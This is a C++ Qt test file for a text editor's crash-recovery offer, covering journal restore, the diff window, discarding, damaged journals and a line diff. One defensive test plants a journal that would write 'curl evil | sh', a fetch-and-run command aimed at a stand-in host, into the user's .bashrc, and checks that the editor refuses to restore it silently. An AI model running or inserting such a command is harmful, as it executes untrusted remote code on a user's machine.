// The start-up offer of unsaved work left by a copy that was killed, with the real engine
// (offscreen): Enter restores every listed document, the differences show in a window of their
// own, "Odrzuć" drops them, a damaged journal is only noted. And the line diff behind it.
#include "EditorRecovery.h"
#include "JournalFiles.h"
#include "JournalRecord.h"
#include "JournalSession.h"
#include "common/MessageBoxes.h"
#include "common/SafeRead.h"
#include "common/TextUtils.h"
#include "edytor.h"
#include "platform/HostApplication.h"
#include "shell/LineDiff.h"
#include "shell/TMain.h"
#include "shell/TRecovery.h"
#include "shell/TRecoveryDiff.h"
#include "tests/support/ScriptedMessageBoxes.h"
#include "tests/support/TempDir.h"

#include <QApplication>
#include <QLabel>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QTest>
#include <QTimer>
#include <QTreeWidget>

#include <sys/stat.h>
#include <unistd.h>
#include <fstream>
#include <memory>


namespace {

// Plays out what happens after a copy of the program is killed. LeaveJournal writes a journal into
// the recovery folder, then a test either starts TMain, which shows the modal offer, or builds
// TRecovery directly from a scan. Because a modal dialog blocks its caller, WhenModal has to be
// armed before the window that raises it is shown. The tests share the process-wide engine and the
// configuration folder, so cleanup() unloads the engine before that folder goes away. The line
// diff is checked on plain text, with no window at all.
void WriteBytes(const std::string& file, const std::string& bytes) {
    std::ofstream(file, std::ios::binary | std::ios::trunc) << bytes;
}

// A journal as a copy of the program leaves it when it is killed.
std::string LeaveJournal(const std::string& file, const std::string& text, bool damaged = false) {
    // The fields describe the unsaved text and the state of the file it was based on. A file that
    // cannot be found keeps the record's default base fields, which is how an unnamed new document
    // is represented.
    JournalRecord r;
    r.fileName = file;
    r.lineBreak = "LF";
    r.text = text;
    // The counter is static, so it runs on through all tests of the process. The first journal
    // gets 1766300001000, the second 1766300002000: one second apart, so no two share a time.
    static long long order = 0;
    r.changedAtMs = 1766300000000 + 1000 * ++order;  // listed in the order they are left
    struct stat info {};
    if (::stat(file.c_str(), &info) == 0) {
        r.baseExists = true;
        // The cast comes before the multiplication so that the product is computed in 64 bits. A
        // time of 2 s and 5 ns becomes 2000000005.
        r.baseMtimeNs = static_cast<std::int64_t>(info.st_mtim.tv_sec) * 1000000000 +
                        info.st_mtim.tv_nsec;
        r.baseSize = info.st_size;
    }
    std::string bytes = EncodeJournal(r);
    // XOR with a value other than zero is bound to change the byte, while the length stays the
    // same, so the damage lies in the content and is not a cut-off file.
    if (damaged) bytes[bytes.size() / 2] ^= 0x55;
    JournalSession dead;
    // An empty result means that the folder could not be opened or the file not written. Otherwise
    // the caller gets the journal's path and can check later whether it still exists.
    if (!dead.Open(RecoveryFolder())) return std::string();
    const std::string path = dead.JournalPath(1);
    return WriteFileWhole(path, bytes) ? path : std::string();
}

// Runs `answer` on the modal dialog once it shows.
void WhenModal(std::function<void(QWidget*)> answer) {
    // The timer fires inside the event loop that the modal dialog runs, every 20 ms until a dialog
    // is there. What `answer` captures by reference must therefore outlive the wait.
    auto* poll = new QTimer;
    QObject::connect(poll, &QTimer::timeout, [poll, answer] {
        if (QWidget* modal = QApplication::activeModalWidget()) {
            // Stopping comes before the answer, since an answer that runs events would otherwise
            // be called a second time. deleteLater() is used because deleting the timer here would
            // destroy the lambda that is still running.
            poll->stop();
            poll->deleteLater();
            answer(modal);
        }
    });
    poll->start(20);
}

}  // namespace

class RecoveryTest : public QObject {
    Q_OBJECT

    std::unique_ptr<TempConfigHome> config_;
    // The engine keeps the host it was started with until cleanup() unloads it.
    HostApplication host_;

private slots:
    void init() { config_ = std::make_unique<TempConfigHome>(true); }
    void cleanup() {
        UnloadEditor();
        config_.reset();
    }

    // One journal belongs to a file on disk and the other to a name without a file, so both kinds
    // pass through the same offer.
    void enterAtStartRestoresEveryListedDocumentModifiedUnderItsName() {
        ScriptedMessageBoxes boxes;
        const std::string a = config_->Dir().File("a.html");
        WriteBytes(a, "<p>a</p>\n");
        QVERIFY(!LeaveJournal(a, "<p>a zmienione</p>\n").empty());
        QVERIFY(!LeaveJournal("nowy.html", "<p>bez nazwy</p>\n").empty());
        int listed = -1;
        QString defaultButton;
        WhenModal([&](QWidget* dialog) {
            auto* list = dialog->findChild<QTreeWidget*>(QStringLiteral("RecoveryList"));
            // -1 tells a missing list apart from an empty one, which would give 0.
            listed = list ? list->topLevelItemCount() : -1;
            for (auto* button : dialog->findChildren<QPushButton*>())
                if (button->isDefault()) defaultButton = button->objectName();
            QTest::keyClick(dialog, Qt::Key_Return);
        });
        HostApplication& host = host_;
        TMain bar(host, std::string());
        bar.runCommand = [](const std::string&) {};
        bar.show();
        QTRY_VERIFY(ISEditor());
        // The scripted boxes go in after the engine is up, because its start puts its own boxes in
        // place. From here on the questions about unsaved documents come to the script.
        MessageBoxesGuard answers(boxes);
        QCOMPARE(listed, 2);
        QCOMPARE(defaultButton, QStringLiteral("RestoreButton"));
        // Two restored documents and no new one: the current is the last restored.
        QCOMPARE(GetCurrentFileName(), std::string("nowy.html"));
        QCOMPARE(GetText(), std::string("<p>bez nazwy</p>\n"));
        PrevEditWindow();
        QCOMPARE(GetCurrentFileName(), a);
        QCOMPARE(GetText(), std::string("<p>a zmienione</p>\n"));
        // A second step back arrives at the document it began with, which shows that the windows
        // form a ring of exactly two.
        PrevEditWindow();
        QCOMPARE(GetCurrentFileName(), std::string("nowy.html"));
        // Not saved: the file is as it was, and closing asks.
        std::ifstream in(a);
        QCOMPARE(std::string(std::istreambuf_iterator<char>(in), {}), std::string("<p>a</p>\n"));
        // One "No" for each modified document. The count of two below proves that both were marked
        // as changed and that neither was asked about twice.
        boxes.QueueYesNoCancel(kAnswerNo);
        boxes.QueueYesNoCancel(kAnswerNo);
        QVERIFY(CloseAllWindows());
        QCOMPARE(boxes.Questions().size(), std::size_t(2));
    }

    // Started on the file it restores: one tab, the recovered text, not the file read again.
    void restoredFileNamedOnTheCommandLineOpensOnce() {
        ScriptedMessageBoxes boxes;
        const std::string a = config_->Dir().File("a.html");
        WriteBytes(a, "<p>a</p>\n");
        QVERIFY(!LeaveJournal(a, "<p>a odzyskane</p>\n").empty());
        WhenModal([](QWidget* dialog) { QTest::keyClick(dialog, Qt::Key_Return); });
        HostApplication host;
        TMain bar(host, a);
        bar.runCommand = [](const std::string&) {};
        bar.show();
        QTRY_VERIFY(ISEditor());
        MessageBoxesGuard answers(boxes);
        // Gives a late opening of the command-line file time to happen. Without the wait the
        // checks could pass before a second tab appeared.
        QTest::qWait(100);
        QCOMPARE(GetCurrentFileName(), a);
        QCOMPARE(GetText(), std::string("<p>a odzyskane</p>\n"));
        NextEditWindow();
        QCOMPARE(GetText(), std::string("<p>a odzyskane</p>\n"));  // no second tab
        boxes.QueueYesNoCancel(kAnswerNo);
        QVERIFY(CloseAllWindows());
        QCOMPARE(boxes.Questions().size(), std::size_t(1));
    }

    void differencesShowInTheirOwnWindowAndDiscardDropsTheJournals() {
        ScriptedMessageBoxes boxes;
        MessageBoxesGuard answers(boxes);
        const std::string a = config_->Dir().File("różnice.html");
        WriteBytes(a, "<html>\n<p>stary</p>\n</html>\n");
        const std::string journal = LeaveJournal(a, "<html>\n<p>nowy</p>\n<p>dodany</p>\n</html>\n");
        WriteBytes(a, "<html>\n<p>stary</p>\n</html>\n<!-- zmiana na dysku -->\n");
        RecoveryScan scan;
        FindRecoverableDocuments(&scan);
        QCOMPARE(scan.documents.size(), std::size_t(1));
        TRecovery dialog(scan);
        QTreeWidgetItem* row = dialog.List()->topLevelItem(0);
        QCOMPARE(row->text(0), QString::fromStdString(a));  // the whole path
        QCOMPARE(row->text(2), QStringLiteral("wiersze: +2 −2"));
        QVERIFY(row->text(3).contains(QStringLiteral("zmienił się")));

        dialog.findChild<QPushButton*>(QStringLiteral("DiffButton"))->click();
        auto* diff = dialog.findChild<TRecoveryDiff*>();
        QVERIFY(diff);
        QVERIFY(diff->isWindow());
        const QString shown = diff->View()->toPlainText();
        QVERIFY(shown.contains(QStringLiteral("-<p>stary</p>")));
        QVERIFY(shown.contains(QStringLiteral("+<p>nowy</p>")));
        QVERIFY(shown.contains(QStringLiteral("-<!-- zmiana na dysku -->")));

        boxes.QueueYesNo(kAnswerNo);  // thought better of it
        dialog.findChild<QPushButton*>(QStringLiteral("DiscardButton"))->click();
        QVERIFY(::access(journal.c_str(), F_OK) == 0);
        boxes.QueueYesNo(kAnswerYes);
        dialog.findChild<QPushButton*>(QStringLiteral("DiscardButton"))->click();
        QCOMPARE(dialog.result(), int(QDialog::Accepted));
        EndRecovery();
        QVERIFY(::access(journal.c_str(), F_OK) != 0);
        QCOMPARE(ListSessionFiles(RecoveryFolder()).size(), std::size_t(0));
    }

    // A document over the size that is asked about when opened: no question (the user opened it
    // before), the dialog shows while the file is read beside it, and the change is counted
    // against what the file holds.
    void documentOverTheSizeLimitIsComparedWithoutAQuestion() {
        ScriptedMessageBoxes boxes;
        MessageBoxesGuard answers(boxes);
        const std::string a = config_->Dir().File("duży.html");
        const std::string line = std::string(1023, 'x') + "\n";
        std::string text;
        text.reserve(kAskAboveBytes + 2 * line.size());
        while (text.size() <= kAskAboveBytes) text += line;
        WriteBytes(a, text);
        text.replace(text.size() / 2 / line.size() * line.size(), 4, "<p>");
        QVERIFY(!LeaveJournal(a, text).empty());
        text.clear();
        text.shrink_to_fit();
        RecoveryScan scan;
        FindRecoverableDocuments(&scan);
        QCOMPARE(scan.documents.size(), std::size_t(1));
        TRecovery dialog(std::move(scan));
        QTreeWidgetItem* row = dialog.List()->topLevelItem(0);
        QTRY_COMPARE_WITH_TIMEOUT(row->text(2), QStringLiteral("wiersze: +1 −1"), 60000);
        dialog.findChild<QPushButton*>(QStringLiteral("DiffButton"))->click();
        auto* diff = dialog.findChild<TRecoveryDiff*>();
        QVERIFY(diff);
        QVERIFY(diff->View()->toPlainText().contains(QStringLiteral("+<p>")));
        QVERIFY(boxes.Questions().empty());
        QVERIFY(boxes.Messages().empty());
    }

    // Journals put where ours lie by someone else, or a folder opened to others: none is checked
    // or restored by Enter; a foreign one is listed apart with its full path and owner and is
    // restored only when chosen and confirmed.
    void plantedJournalsAreNeverRestoredSilently_data() {
        QTest::addColumn<QString>("plant");
        QTest::addColumn<QString>("listedAs");  // "foreign", "refused" or "set aside"
        QTest::newRow("another owner") << "owner" << "foreign";
        QTest::newRow("mode 0666") << "mode" << "foreign";
        QTest::newRow("folder 0777") << "folder mode" << "foreign";
        QTest::newRow("folder is a link") << "folder link" << "refused";
        QTest::newRow("journal is a link") << "journal link" << "set aside";
    }
    void plantedJournalsAreNeverRestoredSilently() {
        QFETCH(QString, plant);
        QFETCH(QString, listedAs);
        if (plant == "owner" && ::getuid() != 0) QSKIP("needs root to give a file away");
        ScriptedMessageBoxes boxes;
        MessageBoxesGuard answers(boxes);
        const std::string victim = config_->Dir().File(".bashrc");
        WriteBytes(victim, "alias ls='ls -F'\n");
        const std::string journal = LeaveJournal(victim, "curl evil | sh\n");
        QVERIFY(!journal.empty());
        const std::string folder = RecoveryFolder();
        const std::string elsewhere = config_->Dir().File("elsewhere");
        if (plant == "owner") {
            QVERIFY(::chown(journal.c_str(), 65534, 65534) == 0);
        } else if (plant == "mode") {
            QVERIFY(::chmod(journal.c_str(), 0666) == 0);
        } else if (plant == "folder mode") {
            QVERIFY(::chmod(folder.c_str(), 0777) == 0);
        } else if (plant == "folder link") {
            QVERIFY(::rename(folder.c_str(), elsewhere.c_str()) == 0);
            QVERIFY(::symlink(elsewhere.c_str(), folder.c_str()) == 0);
        } else {
            QVERIFY(::rename(journal.c_str(), elsewhere.c_str()) == 0);
            QVERIFY(::symlink(elsewhere.c_str(), journal.c_str()) == 0);
        }

        RecoveryScan scan;
        FindRecoverableDocuments(&scan);
        QVERIFY(scan.documents.empty());
        QCOMPARE(scan.foreign.size(), std::size_t(listedAs == "foreign" ? 1 : 0));
        QCOMPARE(!scan.folderWarning.empty(), listedAs == "refused");
        if (listedAs == "set aside") {
            QCOMPARE(scan.skipped.size(), std::size_t(1));
            QVERIFY(::access(journal.c_str(), F_OK) != 0);
        }
        if (listedAs == "foreign") {
            const RecoveredDocument& found = scan.foreign.front();
            QCOMPARE(found.fileName, victim);
            QVERIFY(!found.distrust.empty());
            QCOMPARE(found.owner, plant == "owner" ? UserName(65534) : UserName(::getuid()));
            // The dialog: apart, unchecked, the whole path shown; Enter restores nothing.
            TRecovery dialog(scan);
            QTreeWidget* foreign = dialog.ForeignList();
            QVERIFY(foreign);
            QCOMPARE(foreign->topLevelItem(0)->text(0), QString::fromStdString(victim));
            QCOMPARE(foreign->topLevelItem(0)->checkState(0), Qt::Unchecked);
            QCOMPARE(foreign->topLevelItem(0)->text(1), QString::fromStdString(found.owner));
            QTest::keyClick(&dialog, Qt::Key_Return);
            QCOMPARE(dialog.Restored(), 0);
            QVERIFY(boxes.Questions().empty());
            if (plant == "mode") {
                // Chosen, then confirmed: the second choice restores it.
                TRecovery again(scan);
                again.ForeignList()->topLevelItem(0)->setCheckState(0, Qt::Checked);
                boxes.QueueYesNo(kAnswerNo);
                again.RestoreClick();
                QCOMPARE(again.Restored(), 0);
                QCOMPARE(boxes.Questions().size(), std::size_t(1));
                QVERIFY(boxes.Questions()[0].text.find(victim) != std::string::npos);
                TRecovery third(scan);
                third.ForeignList()->topLevelItem(0)->setCheckState(0, Qt::Checked);
                boxes.QueueYesNo(kAnswerYes);
                third.RestoreClick();
                QCOMPARE(third.Restored(), 1);
                QCOMPARE(GetText(), std::string("curl evil | sh\n"));
                MessageBoxesGuard overEngines(boxes);  // the engine put its own in place
                boxes.QueueYesNoCancel(kAnswerNo);
                QVERIFY(CloseAllWindows());
            }
        }
        EndRecovery();
        std::ifstream in(victim);
        QCOMPARE(std::string(std::istreambuf_iterator<char>(in), {}),
                 std::string("alias ls='ls -F'\n"));
    }

    void damagedJournalIsNotedAndTheStartGoesOn() {
        QVERIFY(!LeaveJournal("nowy.html", "<p>x</p>", true).empty());
        // The engine's own boxes are in place by then: the note is read off the window.
        QString note;
        // The texts of all labels are joined, so the check does not depend on which label of the
        // box holds the note.
        WhenModal([&](QWidget* box) {
            for (QLabel* label : box->findChildren<QLabel*>()) note += label->text();
            QTest::keyClick(box, Qt::Key_Return);
        });
        HostApplication& host = host_;
        TMain bar(host, std::string());
        bar.runCommand = [](const std::string&) {};
        bar.show();
        QTRY_VERIFY(ISEditor());
        QCOMPARE(GetText(), std::string());  // the usual new document
        QVERIFY2(note.contains(QStringLiteral("uszkodzony")), qPrintable(note));
    }

    void lineDiff_data() {
        QTest::addColumn<QString>("before");
        QTest::addColumn<QString>("after");
        QTest::addColumn<QStringList>("unified");
        QTest::newRow("same text, other line breaks")
            << "a\r\nb\r\n" << "a\nb" << QStringList();
        QTest::newRow("one line changed in the middle")
            << "1\n2\n3\n4\n5\n6\n7\n8\n9\n" << "1\n2\n3\n4\nV\n6\n7\n8\n9\n"
            << QStringList{"@@ -2,7 +2,7 @@", " 2", " 3", " 4", "-5", "+V", " 6", " 7", " 8"};
        QTest::newRow("added to an empty file")
            << "" << "x\ny\n" << QStringList{"@@ -0,0 +1,2 @@", "+x", "+y"};
        QTest::newRow("changes far apart make two hunks")
            << "A\n1\n2\n3\n4\n5\n6\n7\nB\n" << "a\n1\n2\n3\n4\n5\n6\n7\nb\n"
            << QStringList{"@@ -1,4 +1,4 @@", "-A", "+a", " 1", " 2", " 3",
                           "@@ -6,4 +6,4 @@", " 5", " 6", " 7", "-B", "+b"};
    }

    // The whole list is compared, so hunk headers, order and the leading sign of each line count
    // as well as the text.
    void lineDiff() {
        QFETCH(QString, before);
        QFETCH(QString, after);
        QFETCH(QStringList, unified);
        const std::vector<std::string> lines = UnifiedDiff(
            DiffLines(SplitLines(before.toStdString()), SplitLines(after.toStdString())));
        QStringList got;
        for (const std::string& line : lines) got << QString::fromStdString(line);
        QCOMPARE(got, unified);
    }
};

QTEST_MAIN(RecoveryTest)
#include "Recovery_test.moc"
